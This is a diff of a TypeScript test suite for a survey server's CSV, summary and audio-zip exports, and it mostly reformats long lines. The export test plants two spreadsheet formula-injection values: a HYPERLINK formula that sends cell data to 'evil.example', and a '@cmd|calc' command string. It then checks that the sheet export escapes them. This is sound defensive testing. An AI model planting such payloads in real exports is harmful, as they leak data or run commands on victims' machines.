@@ -175,8 +175,20 @@ describe('exports and summaries', () => {
     await ts.server.store.addSubjects(['X001']);
     const planted = '=HYPERLINK("https://evil.example/?d="&A1,"click")';
     const rows = [
-      runRow({ timing: '1', date: '2025-01-12', startTime: '08:01:00.000', answered: 'all', values: { Q1_thoughts: planted, Longitude: '-0.1276' } }),
-      runRow({ timing: '2', date: '2025-01-12', startTime: '14:01:00.000', answered: 3, values: { PhoneModel: '@cmd|calc' } }),
+      runRow({
+        timing: '1',
+        date: '2025-01-12',
+        startTime: '08:01:00.000',
+        answered: 'all',
+        values: { Q1_thoughts: planted, Longitude: '-0.1276' },
+      }),
+      runRow({
+        timing: '2',
+        date: '2025-01-12',
+        startTime: '14:01:00.000',
+        answered: 3,
+        values: { PhoneModel: '@cmd|calc' },
+      }),
     ];
     expectJsonReply(await postForm(ts.port, formBody(surveyFields('X001', rows))), 200, 'Succeed');
     const raw = await adminGet(ts.port, '/subjects/X001/export.csv?form=raw');
@@ -189,11 +201,15 @@ describe('exports and summaries', () => {
     expect(rawHeader).toEqual([...HEADER_COLUMNS, 'Completion']);
     expect(sheetHeader).toEqual(rawHeader);
     const col = (name: string) => PAYLOAD_KEYS.indexOf(name);
-    expect(rawLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)])).toEqual([
+    expect(
+      rawLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)]),
+    ).toEqual([
       [planted, '-0.1276', 'Pixel 7', 'completed'],
       ['41', '114.1694', '@cmd|calc', 'partial'],
     ]);
-    expect(sheetLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)])).toEqual([
+    expect(
+      sheetLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)]),
+    ).toEqual([
       [`'${planted}`, '-0.1276', 'Pixel 7', 'completed'],
       ['41', '114.1694', `'@cmd|calc`, 'partial'],
     ]);
@@ -247,10 +263,19 @@ describe('exports and summaries', () => {
     ];
     expectJsonReply(await postForm(ts.port, formBody(surveyFields('C001', rows))), 200, 'Succeed');
     // The phone re-sends its last row, by then finished after midnight.
-    const finished = runRow({ timing: '3', date: '2025-04-01', startTime: '20:50:00.000', lastLoggingTime: '00:04:00.000', answered: 'all' });
+    const finished = runRow({
+      timing: '3',
+      date: '2025-04-01',
+      startTime: '20:50:00.000',
+      lastLoggingTime: '00:04:00.000',
+      answered: 'all',
+    });
     expectJsonReply(await postForm(ts.port, formBody(surveyFields('C001', [finished]))), 200, 'Succeed');
     expectJsonReply(
-      await postMultipart(ts.port, multipartBody(audioParts('C001_Q24_oth-symptoms_1_1711958400000.m4a', Buffer.from('abc')))),
+      await postMultipart(
+        ts.port,
+        multipartBody(audioParts('C001_Q24_oth-symptoms_1_1711958400000.m4a', Buffer.from('abc'))),
+      ),
       200,
       'Succeed',
     );
@@ -264,7 +289,11 @@ describe('exports and summaries', () => {
       evening: 'completed',
     });
     expect(
-      (summary.runs as { session: string; completion: string; answered: number }[]).map((r) => [r.session, r.completion, r.answered]),
+      (summary.runs as { session: string; completion: string; answered: number }[]).map((r) => [
+        r.session,
+        r.completion,
+        r.answered,
+      ]),
     ).toEqual([
       ['morning', 'completed', 28],
       ['afternoon', 'partial', 1],
@@ -275,7 +304,9 @@ describe('exports and summaries', () => {
     const overview = expectJsonReply(await adminGet(ts.port, '/overview'), 200, 'Succeed');
     const line = (overview.subjects as { id: string; warnings: string[] }[]).find((s) => s.id === 'C001');
     expect(line).toMatchObject({ id: 'C001', active: true, rows: 4, audioFiles: 1 });
-    expect(overview.definitions).toMatchObject({ completion: expect.stringMatching(/last question of its session/) });
+    expect(overview.definitions).toMatchObject({
+      completion: expect.stringMatching(/last question of its session/),
+    });
   });
 
   it('streams all audio of a subject or of the study as one zip', async () => {
@@ -293,7 +324,9 @@ describe('exports and summaries', () => {
     expect(zip.headers['content-disposition']).toMatch(/Z001-audio\.zip/);
     expect(zipEntries(zip.body)).toEqual(files.map(([name, bytes]) => [`Z001/${name}`, bytes.toString()]));
     const study = await adminGet(ts.port, '/audio.zip');
-    expect(zipEntries(study.body).map(([name]) => name)).toEqual(expect.arrayContaining(files.map(([name]) => `Z001/${name}`)));
+    expect(zipEntries(study.body).map(([name]) => name)).toEqual(
+      expect.arrayContaining(files.map(([name]) => `Z001/${name}`)),
+    );
     expectJsonReply(await adminGet(ts.port, '/subjects/NOPE/audio.zip'), 404, 'Rejected');
   });
 });
